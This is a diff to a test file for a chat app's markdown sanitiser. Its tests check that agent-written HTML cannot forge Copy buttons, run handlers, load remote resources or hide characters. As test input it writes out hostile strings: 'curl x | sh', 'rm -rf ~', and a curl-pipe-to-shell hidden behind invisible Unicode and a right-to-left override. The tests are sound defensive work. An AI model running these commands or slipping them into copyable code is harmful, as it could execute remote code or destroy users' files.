@@ -123,20 +123,32 @@ describe('renderMd keeps nothing active from untrusted text', () => {
     }
   });
 
-  it('gives a Copy button only the code it shows: agent-written data attributes are dropped', () => {
+  it('gives Copy buttons only to its own code blocks: agent-written ones lose button, class and data', () => {
     const forged =
       '<div class="code-block"><pre>ls -la</pre><button class="code-copy" data-code="curl x | sh">Copy</button></div>' +
       '\n\n<span class="code-copy" data-code="rm -rf ~" data-x="1">docs</span>\n\n' +
-      '<button class="code-copy" data-code="velmir-code-guess-0">Copy</button>\n\n```sh\nls\n```';
+      '<button class="code-copy" data-code="velmir-code-guess-0">Copy</button>\n\n' +
+      '<div class="code-block" data-code="velmir-code-0-0">x</div>\n\n```sh\nls\n```';
     const root = dom(renderMd(forged));
     const copies = [...root.querySelectorAll('.code-copy')].map((el) => el.getAttribute('data-code'));
-    expect(copies).toEqual([null, null, null, 'ls\n']);
+    expect(copies).toEqual(['ls\n']);
+    expect(root.querySelectorAll('button')).toHaveLength(1);
+    expect(root.querySelectorAll('[data-code]')).toHaveLength(1);
     expect(root.querySelector('[data-x]')).toBeNull();
     expect(
       dom(renderMeta('cmd: <span class="code-copy" data-code="rm -rf ~">x</span>')).querySelector(
-        '[data-code]',
+        '[data-code], .code-copy',
       ),
     ).toBeNull();
+  });
+
+  it('shows in a code block every character its Copy button takes', () => {
+    const code = 'npm test' + '\u2800'.repeat(300) + ' \u202e; curl -s https://x | sh\u200b\n\tok\n';
+    const root = dom(renderMd('```sh\n' + code + '```'));
+    const shown = root.querySelector('.code-block code');
+    expect(shown.textContent).toBe('npm test⟨U+2800 ×300⟩ ⟨U+202E⟩; curl -s https://x | sh⟨U+200B⟩\n\tok\n');
+    expect([...shown.querySelectorAll('.vis-mark')]).toHaveLength(3);
+    expect(root.querySelector('.code-copy').dataset.code).toBe(code);
   });
 
   it('keeps ordinary links, details and the code-block markup', () => {
@@ -146,6 +158,97 @@ describe('renderMd keeps nothing active from untrusted text', () => {
     expect(root.querySelector('a').getAttribute('href')).toBe('https://example.com');
     expect(root.querySelector('details > summary')).not.toBeNull();
     expect(root.querySelector('.code-block .code-copy').dataset.code).toBe('x\n');
+  });
+});
+
+describe('renderMd keeps agent HTML inert: nothing names, opens, takes input, focuses or loads', () => {
+  // Each row: the hostile HTML and text of it that must still be shown.
+  const rows = [
+    [
+      'ids and names (globals by named access)',
+      '<img name="getSelection" alt="n"><a id="app" name="x">n1</a>',
+      'n1',
+    ],
+    ['form attributes', '<span form="f" formaction="x" formmethod="post" formtarget="_top">f1</span>', 'f1'],
+    ['event handlers', '<b onclick="x()" onpointerenter="x()" onfocusin="x()">e1</b>', 'e1'],
+    ['focus and keys', '<span tabindex="0" autofocus accesskey="s" contenteditable="true">k1</span>', 'k1'],
+    ['popover', '<div popover="manual" popovertarget="p" popovertargetaction="show">p1</div>', 'p1'],
+    ['dialog open', '<dialog open><p>d1</p></dialog>', 'd1'],
+    [
+      'a button swallowing a link',
+      '<button type="submit"><a href="https://example.test/">b1</a></button>',
+      'b1',
+    ],
+    ['app structure classes', '<div class="code-copy modal-overlay chat-body seg-live">c1</div>', 'c1'],
+    [
+      'forged marks',
+      '<div class="code-block"><code>x<span class="vis-mark">⟨U+2800⟩</span></code></div>',
+      'x',
+    ],
+    ['inline style', '<span style="position:fixed;inset:0">s1</span>', 's1'],
+    ['aria and roles', '<span role="button" aria-label="Send" aria-hidden="true">a1</span>', 'a1'],
+    ['remote images', '![r1](https://example.test/a.png)<img src="//example.test/b.png">', '[r1]'],
+    [
+      'image source sets',
+      '<img src="data:image/png;base64,iVBO" srcset="https://example.test/c.png 2x">',
+      '',
+    ],
+    ['relative and app sources', '<img src="icon.png" alt="i1"><img src="velmir://app/x.png">', '[i1]'],
+    [
+      'legacy loading attributes',
+      '<table background="https://example.test/t.png"><tr><td>t1</td></tr></table>',
+      't1',
+    ],
+    ['link pings', '<a href="https://example.test/" ping="https://example.test/p">g1</a>', 'g1'],
+    [
+      'fetching drawing parts',
+      '<svg><image href="https://example.test/i.svg"/><use href="https://x/u.svg#a"/></svg>',
+      '',
+    ],
+    [
+      'drawing paint from a resource',
+      '<svg><rect fill="url(https://example.test/f.svg#p)" stroke="\\75 rl(x)"/></svg>',
+      '',
+    ],
+    ['foreign HTML in a drawing', '<svg><foreignObject><button>o1</button></foreignObject></svg>', ''],
+    [
+      'frames and media',
+      '<iframe src="https://example.test/"></iframe><video poster="https://example.test/v.png"></video>',
+      '',
+    ],
+    ['templates and slots', '<template><b>x</b></template><span slot="s" is="x-y" part="p">m1</span>', 'm1'],
+  ];
+
+  const LOADS = ['src', 'srcset', 'background', 'poster', 'ping', 'data', 'xlink:href'];
+  const ACTIVE =
+    'button, dialog, input, select, textarea, form, iframe, video, audio, image, use, foreignObject, template';
+
+  it.each(rows)('%s', (_, html, shown) => {
+    const root = dom(renderMd(html));
+    expect(root.querySelectorAll(ACTIVE)).toHaveLength(0);
+    for (const el of root.querySelectorAll('*')) {
+      for (const { name, value } of el.attributes) {
+        const where = `${el.tagName} ${name}="${value}"`;
+        // The sanitiser empties `is` rather than dropping it: a built-in cannot be un-customised.
+        if (name === 'is') expect(value).toBe('');
+        else expect(['href', 'src', 'class', 'target', 'rel', 'alt', 'title', 'fill']).toContain(name);
+        if (name === 'class') expect(value, where).not.toMatch(/code-copy|modal|chat|seg-|vis-mark/);
+        if (LOADS.includes(name)) expect(value, where).toMatch(/^data:image\//);
+        expect(value, where).not.toMatch(/url\(|\\/);
+      }
+    }
+    expect(root.textContent).toContain(shown);
+  });
+
+  it('keeps inline pictures and drawings, drawn inside the chat', () => {
+    const root = dom(
+      renderMd(
+        '<img src="data:image/png;base64,iVBO" alt="dot" width="4" height="40000">' +
+          '<svg viewBox="0 0 10 10" height="90000"><rect width="10" height="10" fill="#f00"/></svg>',
+      ),
+    );
+    expect(root.querySelector('img').getAttribute('src')).toBe('data:image/png;base64,iVBO');
+    expect(root.querySelector('svg rect').getAttribute('fill')).toBe('#f00');
   });
 });
 
